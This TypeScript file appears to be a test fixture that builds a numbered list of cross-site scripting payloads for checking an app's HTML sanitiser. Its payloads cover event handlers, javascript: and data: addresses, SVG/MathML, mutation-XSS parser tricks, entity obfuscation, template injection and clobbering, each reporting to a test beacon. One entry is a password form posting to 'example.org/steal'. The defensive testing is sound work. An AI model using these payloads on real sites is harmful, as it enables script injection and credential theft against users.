/**
 * Script payloads for every place that shows HTML from the server. Whatever runs sets a global
 * (`xssRan` on the top window), asks for `/xss-beacon/<n>` on a beacon origin (seen even when it runs
 * in a frame that cannot reach the top window) and opens an alert, so one run is caught three ways.
 * Each payload is followed by the visible marker `⟦n⟧`: a marker missing after cleaning means a
 * payload swallowed what came after it, and the rest went unchecked.
 */

export interface Payload {
  /**
   * The position in the table plus one, and the only link between the payload and what it leaves
   * behind: the same number ends the beacon address, goes into `xssRan`, shows in the alert and
   * stands in the marker. Zero is kept for the control payload.
   */
  n: number
  /**
   * A label for grouping only. Nothing here branches on it, so moving an entry to another kind
   * changes neither its HTML nor its number.
   */
  kind: PayloadKind
  /**
   * Copied from the table as it is. The HTML carries no trace of it, so a number seen in a beacon
   * or alert has to be looked up in the payload list to get back to this text.
   */
  name: string
  /**
   * Finished HTML without its marker, which `payloadBody` adds. The beacon origin is already baked
   * in, so another origin needs a new list. Some entries carry no reporting code (the vbscript
   * link, the frame and the password form that point to another site, the styles that hide or
   * cover the app, the clobbering names), so silence from the three signals says nothing about
   * them; their effect has to be looked for in the page.
   */
  html: string
  /** the cleaning drops what follows it too, so it comes last in a body */
  trails: boolean
}

/**
 * The table's tuples are typed with this union, so a misspelt kind there fails to compile. A new
 * kind has to be added here before an entry can use it.
 */
export type PayloadKind =
  | 'event handler'
  | 'javascript: address'
  | 'data: address'
  | 'SVG and MathML'
  | 'frame'
  | 'form'
  | 'CSS'
  | 'mutation'
  | 'entities'
  | 'template'
  | 'clobbering'

/** The ids of the records that carry the payloads in the rich-text journey's database. */
export interface PayloadRecords {
  /**
   * The key type is any string, so a misspelt key compiles and gives undefined at run time.
   */
  contents: Record<string, number>
  outsideLinks: number[]
  post: number
  trailingPosts: number[]
  message: number
  notice: number
  task: number
  letter: number
}

export const BEACON_PATH = '/xss-beacon/'
/** A host that does not exist: the journeys answer its requests themselves. */
export const BEACON_ORIGIN = 'http://beacon.test'

/** The code a payload runs, with single quotes only (it sits in double-quoted attributes). */
export function scriptOf(n: number, origin: string): string {
  // The order matters. The image request starts first, so it is on its way before anything can
  // throw or block. Touching `top` from a frame of another origin throws, and without the catch
  // the alert after it would be lost. The alert comes last because it halts the script until
  // dismissed. `concat` adds to earlier runs, so a handler that fires twice lists its number
  // twice. The text holds no double quote, ampersand or angle bracket, which lets it sit unescaped
  // in a quoted attribute; an origin passed in must keep to that and hold no single quote either.
  return (
    `new Image().src='${origin}${BEACON_PATH}${n}';` +
    `try{top.xssRan=(top.xssRan||[]).concat(${n})}catch(e){};alert(${n})`
  )
}

/** The same code as one expression without quotes or blanks, for unquoted attributes and addresses. */
export function bareScriptOf(n: number, origin: string): string {
  // Turns each character into its decimal code, so `new` becomes `110,101,119`. `charCodeAt(0)`
  // reads one UTF-16 unit, which is enough as long as the origin has no characters outside the
  // basic plane, such as emoji.
  const codes = Array.from(scriptOf(n, origin), (c) => c.charCodeAt(0)).join(',')
  // Only letters, digits, commas, a dot and parentheses are left, so no blank or `>` can end an
  // unquoted attribute value early. Because it starts with a plain `eval(` call, it can also
  // follow a window object as a method, as the mustache payload does with `defaultView.`.
  return `eval(String.fromCharCode(${codes}))`
}

/**
 * `Buffer` belongs to Node, so the payloads are built in the test process and not in the page. The
 * outcome has no quotes, so it fits a quoted `data:` address, and a fragment such as `#x` can
 * follow it.
 */
const base64 = (text: string): string => Buffer.from(text, 'utf8').toString('base64')
/**
 * Writes every character as a decimal reference: `j` becomes `&#106;`. The HTML parser decodes
 * these inside attribute values, so the browser ends up with the same address or handler as from
 * plain text.
 */
const entities = (text: string): string => Array.from(text, (c) => `&#${c.charCodeAt(0)};`).join('')
/**
 * The ampersand has to go first: done second, it would turn a fresh `&quot;` into `&amp;quot;`.
 * Angle brackets may stay, since they don't end a quoted attribute. The `srcdoc` payloads use
 * this, where the parser undoes one level and reads the rest as a page.
 */
const escapeAttr = (text: string): string => text.replace(/&/g, '&amp;').replace(/"/g, '&quot;')

/**
 * All three arguments are strings, so mixing them up still compiles. `js` contains a blank and
 * single quotes and suits double-quoted attributes and script text; `q` is the one for unquoted
 * attributes. A maker returns the payload alone, without a marker.
 */
type Maker = (js: string, q: string, page: string) => string

// Closes what a mutation payload leaves open, so that what follows it is parsed on its own.
const CLOSE_FOREIGN = '</a></h6></h1></style></mglyph></table></mtext></svg></math></select></template>'

/**
 * [kind, name, payload made from the code (js), its bare form (q) and a page that runs it, whether
 * it trails].
 */
const MAKERS: Array<[PayloadKind, string, Maker, 'trails'?]> = [
  ['event handler', 'onerror of a broken picture', (js) => `<img src="x" onerror="${js}">`],
  ['event handler', 'unquoted onerror', (_, q) => `<img src=x onerror=${q}>`],
  ['event handler', 'slashes instead of blanks', (_, q) => `<img/src="x"/onerror=${q}>`],
  ['event handler', 'upper-case handler name', (_, q) => `<IMG SRC=x ONERROR=${q}>`],
  ['event handler', 'image element', (_, q) => `<image src=x onerror=${q}>`],
  ['event handler', 'body onload', (_, q) => `<body onload=${q}>`],
  [
    'event handler',
    'details ontoggle',
    (_, q) => `<details open ontoggle=${q}><summary>摘要</summary>内容</details>`,
  ],
  ['event handler', 'video source onerror', (_, q) => `<video><source onerror=${q}></video>`],
  ['event handler', 'audio onerror', (_, q) => `<audio src=x onerror=${q}></audio>`],
  ['event handler', 'autofocus onfocus', (_, q) => `<div tabindex=0 autofocus onfocus=${q}>焦点</div>`],
  [
    'event handler',
    'pointer and mouse handlers',
    (_, q) => `<p onclick=${q} onmouseover=${q} onpointerdown=${q} onmouseenter=${q}>点我</p>`,
  ],
  ['event handler', 'marquee onstart', (_, q) => `<marquee onstart=${q}>滚动</marquee>`],
  ['event handler', 'object onerror', (_, q) => `<object data=x onerror=${q}></object>`],
  ['event handler', 'script element', (js) => `<script>${js}</script>`],
  [
    'event handler',
    'script with a source',
    (js) => `<script src="data:text/javascript,${encodeURIComponent(js)}"></script>`,
  ],

  ['javascript: address', 'link', (js) => `<a href="javascript:${js}">链接</a>`],
  ['javascript: address', 'mixed-case scheme', (_, q) => `<a href="JaVaScRiPt:${q}">链接</a>`],
  [
    'javascript: address',
    'leading blank and control character',
    (_, q) => `<a href=" &#1;javascript:${q}">链接</a>`,
  ],
  ['javascript: address', 'tab inside the scheme', (_, q) => `<a href="java&#x09;script:${q}">链接</a>`],
  [
    'javascript: address',
    'new line inside the scheme',
    (_, q) => `<a href="jav&NewLine;ascript:${q}">链接</a>`,
  ],
  [
    'javascript: address',
    'area of an image map',
    (_, q) =>
      `<map name="m1"><area shape="rect" coords="0,0,80,40" href="javascript:${q}"></map>` +
      `<img usemap="#m1" width="80" height="40" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">`,
  ],
  [
    'javascript: address',
    'base address',
    (_, q) => `<base href="javascript:${q}//"><a href="x">相对链接</a>`,
  ],
  [
    'javascript: address',
    'refresh to a script',
    (_, q) => `<meta http-equiv="refresh" content="0;url=javascript:${q}">`,
  ],
  ['javascript: address', 'embed', (_, q) => `<embed src="javascript:${q}">`],
  ['javascript: address', 'vbscript link', () => `<a href="vbscript:msgbox(1)">链接</a>`],

  [
    'data: address',
    'HTML page link',
    (_, _q, page) => `<a href="data:text/html;base64,${base64(page)}">链接</a>`,
  ],
  [
    'data: address',
    'HTML page in a frame',
    (_, _q, page) => `<iframe src="data:text/html;base64,${base64(page)}"></iframe>`,
  ],
  [
    'data: address',
    'HTML page in an object',
    (_, _q, page) => `<object data="data:text/html;base64,${base64(page)}"></object>`,
  ],
  [
    'data: address',
    'SVG with a script in an embed',
    (js) =>
      `<embed type="image/svg+xml" src="data:image/svg+xml;base64,${base64(
        `<svg xmlns="http://www.w3.org/2000/svg"><script>${js}</script></svg>`,
      )}">`,
  ],
  [
    'data: address',
    'SVG with a handler as a picture',
    (js) =>
      `<img src="data:image/svg+xml;base64,${base64(
        `<svg xmlns="http://www.w3.org/2000/svg" onload="${js}"><script>${js}</script></svg>`,
      )}">`,
  ],
  [
    'data: address',
    'style sheet link',
    (js) =>
      `<link rel="stylesheet" href="data:text/css,${encodeURIComponent(`*{background:url(javascript:${js})}`)}">`,
  ],

  ['SVG and MathML', 'svg onload', (_, q) => `<svg onload=${q}></svg>`],
  ['SVG and MathML', 'script inside svg', (js) => `<svg><script>${js}</script></svg>`],
  [
    'SVG and MathML',
    'script address inside svg',
    (js) => `<svg><script href="data:text/javascript,${encodeURIComponent(js)}"></script></svg>`,
  ],
  [
    'SVG and MathML',
    'svg link',
    (_, q) =>
      `<svg width="80" height="30"><a xlink:href="javascript:${q}"><text x="0" y="20">矢量链接</text></a></svg>`,
  ],
  [
    'SVG and MathML',
    'animated link address',
    (_, q) =>
      `<svg width="80" height="30"><a id="an1"><animate attributeName="href" values="javascript:${q}"/>` +
      `<text x="0" y="20">动画链接</text></a></svg>`,
  ],
  ['SVG and MathML', 'set of a handler', (_, q) => `<svg><set attributeName="onmouseover" to="${q}"/></svg>`],
  ['SVG and MathML', 'image inside svg', (_, q) => `<svg><image href="x" onerror=${q} /></svg>`],
  [
    'SVG and MathML',
    'foreign object with a frame',
    (js) =>
      `<svg><foreignObject><iframe srcdoc="${escapeAttr(`<script>${js}</script>`)}"></iframe></foreignObject></svg>`,
  ],
  [
    'SVG and MathML',
    'use of an outside drawing',
    (js) =>
      `<svg><use href="data:image/svg+xml;base64,${base64(
        `<svg id="x" xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="${js}"/></svg>`,
      )}#x"/></svg>`,
  ],
  [
    'SVG and MathML',
    'MathML action link',
    (_, q) => `<math><maction actiontype="statusline" xlink:href="javascript:${q}">公式</maction></math>`,
  ],
  ['SVG and MathML', 'MathML link', (_, q) => `<math href="javascript:${q}"><mi>x</mi></math>`],

  [
    'frame',
    'srcdoc with a script',
    (js) => `<iframe srcdoc="${escapeAttr(`<script>${js}</script>`)}"></iframe>`,
  ],
  ['frame', 'javascript: frame', (_, q) => `<iframe src="javascript:${q}"></iframe>`],
  ['frame', 'frameset onload', (_, q) => `<frameset onload=${q}><frame src="x"></frameset>`],
  [
    'frame',
    'frame of another page',
    () => `<iframe src="https://example.org/" width="300" height="200"></iframe>`,
  ],

  [
    'form',
    'button with a script action',
    (_, q) => `<form><button formaction="javascript:${q}">提交</button></form>`,
  ],
  [
    'form',
    'form with a script action',
    (_, q) => `<form action="javascript:${q}"><input type="submit" value="提交"></form>`,
  ],
  [
    'form',
    'button outside its form',
    (_, q) => `<form id="f1" action="javascript:${q}"></form><button form="f1">提交</button>`,
  ],
  ['form', 'image input onerror', (_, q) => `<input type="image" src="x" onerror=${q}>`],
  [
    'form',
    'autofocused field',
    (_, q) => `<input autofocus onfocus=${q}><textarea autofocus onfocus=${q}></textarea>`,
  ],
  [
    'form',
    'password form to another site',
    () =>
      '<form action="https://example.org/steal" method="post"><input type="password" name="p" placeholder="请输入密码">' +
      '<button>登录</button></form>',
  ],

  [
    'CSS',
    'style sheet with a script address',
    (js) => `<style>*{background:url("javascript:${js}")}</style>`,
  ],
  [
    'CSS',
    'style sheet that hides the app',
    () => '<style>.van-tabbar,.tyt-title-bar,body{display:none!important}</style>',
  ],
  [
    'CSS',
    'old script expressions',
    (_, q) => `<div style="width:expression(${q});behavior:url(x.htc);-moz-binding:url(x.xml#x)">样式</div>`,
  ],
  [
    'CSS',
    'script address in a style',
    (_, q) => `<div style="background-image:url(javascript:${q})">背景</div>`,
  ],
  [
    'CSS',
    'layer fixed over the whole app',
    () =>
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">覆盖</div>',
  ],
  [
    'CSS',
    'layer thrown over the bars',
    () =>
      '<div style="position:absolute;top:-2000px;left:-500px;width:3000px;height:5000px;background:#fff;opacity:0.99">覆盖</div>',
  ],
  ['CSS', 'class of the app', () => '<div class="van-overlay tyt-toast">类名</div>'],

  [
    'mutation',
    'style inside svg after a paragraph',
    (_, q) => `<svg></p><style><a id="</style><img src=1 onerror=${q}>">`,
  ],
  [
    'mutation',
    'mglyph and a comment',
    (_, q) =>
      `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${q}&gt;">${CLOSE_FOREIGN}`,
  ],
  [
    'mutation',
    'nested forms',
    (_, q) =>
      `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${q}>` +
      '</style></mglyph></form></mtext></math></form>',
  ],
  [
    'mutation',
    'headings in MathML',
    (_, q) =>
      `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${q}>"></style></h1>${CLOSE_FOREIGN}`,
  ],
  [
    'mutation',
    'noscript',
    (_, q) => `<noscript><p title="</noscript><img src=x onerror=${q}>"></noscript>`,
    'trails',
  ],
  ['mutation', 'xmp', (_, q) => `<xmp><p title="</xmp><img src=x onerror=${q}>"></xmp>`],
  ['mutation', 'noembed', (_, q) => `<noembed><p title="</noembed><img src=x onerror=${q}>"></noembed>`],
  ['mutation', 'noframes', (_, q) => `<noframes><p title="</noframes><img src=x onerror=${q}>"></noframes>`],
  ['mutation', 'textarea', (_, q) => `<textarea><p title="</textarea><img src=x onerror=${q}>"></textarea>`],
  ['mutation', 'title', (_, q) => `<title><p title="</title><img src=x onerror=${q}>"></title>`],
  [
    'mutation',
    'comment tricks',
    (_, q) => `<!--><img src=x onerror=${q}>--><!-- --!><img src=x onerror=${q}> -->`,
  ],
  ['mutation', 'CDATA in svg', (_, q) => `<svg><![CDATA[><img src=x onerror=${q}>]]></svg>`],
  ['mutation', 'template', (_, q) => `<template><img src=x onerror=${q}></template>`],
  [
    'mutation',
    'select with a template',
    (_, q) =>
      `<select><template><style><!--</style><a rel="--></template></select><img src onerror=${q}>">${CLOSE_FOREIGN}`,
  ],

  ['entities', 'escaped script shown as text', (js) => `&lt;script&gt;${js}&lt;/script&gt;`],
  ['entities', 'escaped twice', (_, q) => `&amp;lt;img src=x onerror=${q}&amp;gt;`],
  [
    'entities',
    'scheme written as character references',
    (_, q) => `<a href="${entities('javascript:')}${q}">链接</a>`,
  ],
  ['entities', 'colon as a named reference', (_, q) => `<a href="javascript&colon;${q}">链接</a>`],
  ['entities', 'padded decimal colon', (_, q) => `<a href="javascript&#0000058;${q}">链接</a>`],
  ['entities', 'handler written as character references', (js) => `<img src="x" onerror="${entities(js)}">`],

  ['template', 'mustache in the text', (_, q) => `<p>{{ $el.ownerDocument.defaultView.${q} }}</p>`],
  [
    'template',
    'directive attributes',
    (js) => `<div v-html="'<img src=x onerror=${js}>'" v-on:click="${js}" @mouseover="${js}">指令</div>`,
  ],

  [
    'clobbering',
    'names of document functions',
    () => '<img name="createElement" src="x"><form name="getElementById"></form><a id="defaultView">a</a>',
  ],
  ['clobbering', 'id of the app element', () => '<div id="app">假应用</div>'],
]

/** The payloads, numbered from 1, their scripts reporting to `origin`. */
export function scriptPayloads(origin: string): Payload[] {
  // Numbers come from the order of the table, so an entry put in the middle shifts all later ones.
  // Stored bodies and the list they are checked against must therefore come from the same table.
  return MAKERS.map(([kind, name, make, trails], i) => {
    // Index 0 becomes 1, which leaves 0 to `controlPayload`.
    const n = i + 1
    const js = scriptOf(n, origin)
    // A whole document for the makers that wrap it in a `data:` address. Such a page has an origin
    // of its own, so writing to `top` from a frame throws there and is caught, and the beacon has
    // to tell of the run.
    const page = `<!doctype html><script>${js}</script>`
    // `bareScriptOf` builds on `scriptOf` with the same number and origin, so both forms report
    // alike. The comparison turns a missing fourth entry into false.
    return { n, kind, name, html: make(js, bareScriptOf(n, origin), page), trails: trails === 'trails' }
  })
}

/** Payload 0, for a check of the detectors themselves: it runs wherever HTML is shown uncleaned. */
export const controlPayload = (origin: string): string => `<img src=x onerror=${bareScriptOf(0, origin)}>`

/**
 * The closing bracket is part of the marker, so a search for `⟦1⟧` does not match inside `⟦11⟧`.
 */
export const markerOf = (n: number): string => `⟦${n}⟧`

/** Every payload followed by its marker, as one body after an opening line; trailing ones last. */
export function payloadBody(payloads: Payload[]): string {
  // Both filters keep the given order and leave the input array alone: payloads 1, 2 (trailing)
  // and 3 come out as 1, 3, 2, so markers need not appear in ascending order. A trailing payload
  // also takes its own marker with it, and a second one behind it would be dropped unchecked, so
  // each needs a body of its own.
  const ordered = [...payloads.filter((p) => !p.trails), ...payloads.filter((p) => p.trails)]
  // The opening paragraph starts the body, so that a style or meta payload is not parsed into the
  // head when this is read as a whole page. An empty list still gives that paragraph.
  return ['<p>家长们好：</p>', ...ordered.map((p) => `${p.html}<p>${markerOf(p.n)}</p>`)].join('\n')
}

/** A title that is a payload itself (titles are shown as text). */
export function payloadTitle(n: number, origin: string): string {
  // The bare form is needed because the handler is unquoted. It spells out over a hundred
  // character codes, so the title runs to several hundred characters and does not fit a field with
  // a short limit. The caller picks the number; one already used by a payload on the same page
  // would make its signals ambiguous.
  return `<img src=x onerror=${bareScriptOf(n, origin)}>标题`
}

/** A payload title within 50 characters; when it runs, only its alert tells. */
export const shortPayloadTitle = (n: number): string => `<img src=x onerror=alert(${n})>标题`
